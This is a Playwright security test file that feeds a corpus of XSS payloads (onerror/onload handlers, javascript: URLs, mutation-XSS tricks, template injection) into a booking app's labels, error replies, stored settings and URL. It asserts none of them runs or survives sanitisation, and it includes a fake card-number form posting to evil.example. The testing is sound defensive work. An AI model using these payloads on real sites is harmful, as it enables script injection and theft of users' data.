/**
 * A corpus of script-injection vectors, in Chromium against the fixture server, through every
 * way outside text reaches the app: the labels of the start data, a server reply shown by the
 * error page, records stored on the device, and the page's address. Each vector calls
 * `__xss(n)` if it ever runs. Nothing may run, no form control, style element, frame or script
 * may survive in outside markup, nothing of it may be placed out of its place in the page, and the content policy must report nothing but the sanitiser's
 * own inert parsing (the page fixture fails the test on anything else, and on page errors).
 */
import type { Page } from '@playwright/test';
import { answer } from '../server/actions/replies.ts';
import {
  expect,
  expectConsoleError,
  openTestPage,
  readBuiltAppData,
  skipAccessibilityScan,
  test,
} from './fixtures';
import type { StateName } from '../src/framework/stateRouter';
import type { Json } from '../server/json.ts';

declare global {
  interface Window {
    __xss?: (n: number) => void;
    __xssHits?: number[];
  }
}

/** The vectors; `N` is replaced by the vector's number. */
const CORPUS: string[] = [
  // Event handlers.
  '<img src=x onerror=__xss(N)>',
  '<svg onload=__xss(N)>',
  '<body onload=__xss(N)>',
  '<input autofocus onfocus=__xss(N)>',
  '<details open ontoggle=__xss(N)>',
  '<video><source onerror=__xss(N)></video>',
  '<svg><animate onbegin=__xss(N) attributeName=x dur=1s>',
  '<img src="x" onerror="&#95;&#95;xss(N)">',
  '"><script>__xss(N)</script>',
  // Script and data addresses.
  '<a href="javascript:__xss(N)">link</a>',
  '<a href="JaVaScRiPt:__xss(N)">link</a>',
  '<a href="java&#9;script:__xss(N)">link</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5wYXJlbnQuX194c3MoMSk8L3NjcmlwdD4=">link</a>',
  '<iframe src="javascript:parent.__xss(N)"></iframe>',
  '<object data="data:text/html,<script>parent.__xss(N)</script>"></object>',
  '<embed src="javascript:__xss(N)">',
  '<base href="javascript:__xss(N)//">',
  '<meta http-equiv="refresh" content="0;url=javascript:__xss(N)">',
  'javascript:__xss(N)',
  // Frames with their own document.
  '<iframe srcdoc="<script>parent.__xss(N)</script>"></iframe>',
  // Forms and styles: a label must not ask for, and post, what a passenger types.
  '<form action="https://evil.example/steal"><input name="card" placeholder="Card number"><button>Pay</button></form>',
  '<button formaction="javascript:__xss(N)">go</button>',
  '<style>@import "javascript:__xss(N)"; body { display: none }</style>',
  // Mutation tricks.
  '<svg><p><style><img src=x onerror=__xss(N)></style></p></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=__xss(N)>',
  '<noscript><p title="</noscript><img src=x onerror=__xss(N)>">',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=__xss(N)>',
  // Markup drawn over the app: positioned out of its place, over everything.
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">Pay here N</div>',
  '<span style="position:absolute;top:-200px;transform:translateY(-50vh)">N</span>',
  // Entity-encoded and double-encoded forms (the data store decodes references once).
  '&lt;img src=x onerror=__xss(N)&gt;',
  '&amp;lt;img src=x onerror=__xss(N)&amp;gt;',
  '&#60;svg onload=__xss(N)&#62;',
  // Template syntax: server text is never compiled as a template.
  "{{ constructor.constructor('__xss(N)')() }}",
  '<span v-html="\'<img src=x onerror=__xss(N)>\'" :title="__xss(N)">t</span>',
];
const VECTORS = CORPUS.map((vector, i) => vector.replaceAll('N', String(i + 1)));

/** What outside markup must never keep. */
const FORBIDDEN =
  'form, input, button, select, textarea, option, fieldset, label, style, script, iframe, frame, object, embed, svg, math, base, meta, link, template';

/** Sets up the page so that any vector that runs is counted. */
async function watchForScripts(page: Page): Promise<void> {
  await page.addInitScript(() => {
    window.__xssHits = [];
    window.__xss = (n) => window.__xssHits!.push(n);
  });
}

/** Nothing ran, and no outside markup kept anything it must not. */
async function expectNothingRan(page: Page): Promise<void> {
  const found = await page.evaluate((forbidden) => {
    const markup = [...document.querySelectorAll('[data-safe-html]')];
    return {
      hits: window.__xssHits ?? [],
      forbidden: markup.flatMap((m) => [...m.querySelectorAll(forbidden)].map((e) => e.tagName)),
      scriptAddresses: [...document.querySelectorAll('[href], [src], [action], [formaction]')]
        .flatMap((e) => ['href', 'src', 'action', 'formaction'].map((a) => e.getAttribute(a)))
        .filter((value) => value && /^\s*(javascript|data:text|vbscript)/i.test(value)),
      markup: markup.length,
      // Nothing of it leaves its place in the page.
      placed: markup.flatMap((m) =>
        [...m.querySelectorAll('*')]
          .filter(
            (e) =>
              getComputedStyle(e).position !== 'static' || getComputedStyle(e).transform !== 'none',
          )
          .map((e) => e.outerHTML),
      ),
    };
  }, FORBIDDEN);
  expect(found.hits).toEqual([]);
  expect(found.forbidden).toEqual([]);
  expect(found.scriptAddresses).toEqual([]);
  expect(found.placed).toEqual([]);
}

/** The built GB app data with every label of every block replaced by a vector, in turn. */
function labelledAppData(): string {
  const doc = readBuiltAppData('GB');
  let next = 0;
  for (const group of Object.values(doc.data) as Json[]) {
    for (const block of Object.values(group) as Json[]) {
      for (const key of Object.keys(block.labels ?? {})) {
        block.labels[key] = VECTORS[next++ % VECTORS.length];
      }
    }
  }
  return JSON.stringify(doc);
}

test.describe('script injection', () => {
  test('through the labels of the start data: home, side menu and settings', async ({ page }) => {
    expect(VECTORS.length).toBeGreaterThanOrEqual(25);
    // The vectors' own images point at nothing, and what the sanitiser leaves of them is no UI to
    // judge: the captions are the vectors. Which labels the pages show, and so whether one of them
    // draws an image vector, depends on the order of the labels in the app data.
    expectConsoleError(page, /status of 404.*\/x:0\)$/, { optional: true });
    skipAccessibilityScan(page);
    await watchForScripts(page);
    const body = labelledAppData();
    await page.route('**/custom/json/GB_appdata.json', (route) =>
      route.fulfill({ contentType: 'application/json', body }),
    );
    await page.goto('/index.html');
    await expect(page.locator('.site-wrapper [data-state="kelbo_mindexa"]')).toBeVisible();
    await expectNothingRan(page);
    await page.locator('#header-nav .nav-menu').click();
    await expect(page.locator('#shelf-1')).toHaveClass(/drawer-open/);
    await expectNothingRan(page);
    await page.evaluate(() => (location.hash = '#/kelbo_setting_page'));
    await expect(page.locator('.site-wrapper [data-state="kelbo_setting_page"]')).toBeVisible();
    await page.locator('#userNameField').fill('Ada');
    await page.locator('.settings-save').click();
    await expect(page.locator('.card.notification')).toBeVisible();
    await expectNothingRan(page);
    // The field labels and the message card show their labels through the sanitiser.
    expect(await page.locator('[data-safe-html]').count()).toBeGreaterThanOrEqual(4);
  });

  test('through a server reply that the error page shows (web mode)', async ({ page, server }) => {
    // The messages are the vectors: their images point at nothing, and what the sanitiser leaves
    // of them is no UI to judge.
    expectConsoleError(page, /status of 404.*\/x:0\)$/);
    skipAccessibilityScan(page);
    const messages = Object.fromEntries(VECTORS.map((vector, i) => [`E${i + 1}`, vector]));
    server.registerAction(
      'MXss.action',
      answer({
        homePageId: 'kelbo_book_merrora',
        data: {
          booking: {
            merrora: {
              labels: { tx_kelbo_text_error_message: VECTORS[0] },
              requestParam: { beErrorMsgs: messages },
            },
          },
        },
      }),
    );
    await watchForScripts(page);
    await openTestPage(page, { packaged: false });
    await page.evaluate(() => {
      const { registry } = window.__kelboTest!;
      registry.get('URLService').makeServerRequest({ action: 'MXss.action', postData: {} }, (r) => {
        void registry.get('kelboService').navigate({ hash: r.homePageId as StateName });
      });
    });
    const page_ = page.locator('.site-wrapper [data-state="kelbo_book_merrora"]');
    await expect(page_).toBeVisible();
    // One card message per vector.
    await expect(page_.locator('.card [data-safe-html]')).toHaveCount(VECTORS.length);
    await expectNothingRan(page);
  });

  test('through records stored on the device: the settings page', async ({ page }) => {
    await watchForScripts(page);
    await page.goto('/index.html');
    await expect(page.locator('.site-wrapper [data-state="kelbo_mindexa"]')).toBeVisible();
    for (let at = 0; at < VECTORS.length; at += 4) {
      const [userName, qZNumber, country, language] = [0, 1, 2, 3].map(
        (i) => VECTORS[(at + i) % VECTORS.length],
      );
      await page.evaluate(
        (record) => localStorage.setItem('storedSettingsData', JSON.stringify(record)),
        {
          userName,
          qZNumber,
          country: { code: 'GB', name: country },
          language: { code: 'GB', name: language },
        },
      );
      await page.goto('/index.html#/kelbo_setting_page');
      await page.reload();
      await expect(page.locator('#userNameField')).toHaveValue(userName);
      await expectNothingRan(page);
    }
  });

  test('through the address', async ({ page }) => {
    await watchForScripts(page);
    await page.goto('/index.html');
    const home = page.locator('.site-wrapper [data-state="kelbo_mindexa"]');
    await expect(home).toBeVisible();
    // An address that names no state leads home (a "#" inside a vector starts the page's own
    // fragment, which the router keeps).
    for (const vector of VECTORS) {
      for (const hash of [`#/${vector}`, `#/kelbo_setting_page/${vector}`]) {
        await page.evaluate((hash) => (location.hash = hash), hash);
        await expect(page).toHaveURL(/#\/kelbo_mindexa(#.*)?$/);
        await expect(home).toBeVisible();
      }
    }
    await expectNothingRan(page);
    // The check-in redirect rewrites the address it was opened with.
    for (const vector of VECTORS.slice(0, 3)) {
      const query = `REDIRECT_FROM_SSCI=True&LANGUAGE=GB&x=${encodeURIComponent(vector)}`;
      await page.goto(`/index.html?${query}#/kelbo_mindexa`);
      await expect(page).not.toHaveURL(/REDIRECT_FROM_SSCI/i);
      await expect(home).toBeVisible();
      await expectNothingRan(page);
    }
  });
});

test.describe('the content-policy guard', () => {
  test('still fails a test on a handler blocked in the page itself', async ({ page }) => {
    // The guard of the page fixture must fail this test: an inline handler in the live page.
    test.fail();
    await page.goto('/index.html');
    await expect(page.locator('.site-wrapper [data-state="kelbo_mindexa"]')).toBeVisible();
    await page.evaluate(() => {
      const box = document.createElement('div');
      box.innerHTML = '<img src="missing.png" onerror="window.__xss?.(0)">';
      document.body.append(box);
    });
    await expect.poll(() => page.evaluate(() => window.__cspViolations?.length ?? 0)).toBe(1);
  });
});
